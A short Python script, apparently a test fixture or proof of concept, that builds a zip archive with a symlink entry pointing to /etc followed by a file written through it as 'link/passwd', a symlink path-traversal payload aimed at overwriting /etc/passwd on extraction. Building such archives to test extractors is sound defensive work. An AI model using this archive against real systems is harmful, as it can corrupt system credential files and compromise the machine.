import stat
import zipfile

with zipfile.ZipFile("link.zip", "w") as archive:
    archive.writestr("before.txt", "before\n")
    link = zipfile.ZipInfo("link")
    link.create_system = 3  # Unix: the mode bits below are read
    link.external_attr = (stat.S_IFLNK | 0o777) << 16
    archive.writestr(link, "/etc")
    archive.writestr("link/passwd", "evil\n")
